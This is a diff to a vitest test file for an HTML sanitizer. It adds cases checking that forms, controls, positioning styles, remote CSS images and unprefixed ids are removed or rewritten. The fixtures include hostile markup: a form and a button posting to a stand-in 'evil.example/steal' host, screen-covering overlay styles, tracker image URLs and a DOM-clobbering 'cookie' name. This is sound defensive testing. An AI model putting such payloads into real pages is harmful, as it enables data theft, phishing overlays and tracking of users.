@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { sanitizeHtml } from './sanitizeHtml.ts';
+import { contentIdPrefix, sanitizeHtml } from './sanitizeHtml.ts';
 
 function parse(html: string, appOrigin?: string): HTMLElement {
   const holder = document.createElement('div');
@@ -33,6 +33,46 @@ describe('sanitizeHtml', () => {
     expect(markup).not.toMatch(/\son\w+=/);
     expect(markup).not.toContain('javascript:');
     expect(holder.querySelector('a[href^="data:"]')).toBeNull();
+  });
+
+  it.each([
+    [
+      'a form posting elsewhere',
+      '<form action="https://evil.example/steal" method="post"><input name="q"></form>',
+    ],
+    ['a lone control sending a form', '<button formaction="https://evil.example/steal">Go</button>'],
+    ['controls of every kind', '<select><option>a</option></select><textarea>b</textarea><output>c</output>'],
+  ])('leaves no form and no control from %s', (_name, html) => {
+    const holder = parse(html);
+    expect(holder.querySelector('form, input, button, select, option, textarea, output')).toBeNull();
+    expect(holder.querySelector('[action], [formaction]')).toBeNull();
+  });
+
+  it.each([
+    [
+      'fixed positioning over the screen',
+      'position: fixed; inset: 0; z-index: 9999; color: red',
+      'color: red',
+    ],
+    ['absolute positioning', 'position:absolute; top:0; left:0; width:100%', 'width: 100%'],
+    ['a remote background picture', "background: url('https://tracker.example/p.gif')", ''],
+    ['a remote picture in a kept property', 'list-style-type: url(https://t.example/a.png)', ''],
+    ['a moving transform', 'transform: translateY(-500px); text-align: center', 'text-align: center'],
+  ])('keeps no %s in a style attribute', (_name, style, kept) => {
+    const left = parse(`<p style="${style}">text</p>`).querySelector('p')?.getAttribute('style') ?? '';
+    expect(left).not.toMatch(/url\(|position|inset|top|left|z-index|transform/);
+    expect(left).toContain(kept);
+  });
+
+  it('prefixes ids and names, and links within the page follow the prefix', () => {
+    const holder = parse(
+      '<a href="#notes">notes</a><img name="cookie" src="https://s.example/a.png"><p id="notes">n</p>',
+    );
+    expect(holder.querySelector('p')?.id).toBe(`${contentIdPrefix}notes`);
+    expect(holder.querySelector('img')?.getAttribute('name')).toBe(`${contentIdPrefix}cookie`);
+    const link = holder.querySelector('a');
+    expect(link?.getAttribute('href')).toBe(`#${contentIdPrefix}notes`);
+    expect(link?.hasAttribute('target')).toBe(false);
   });
 
   it.each([
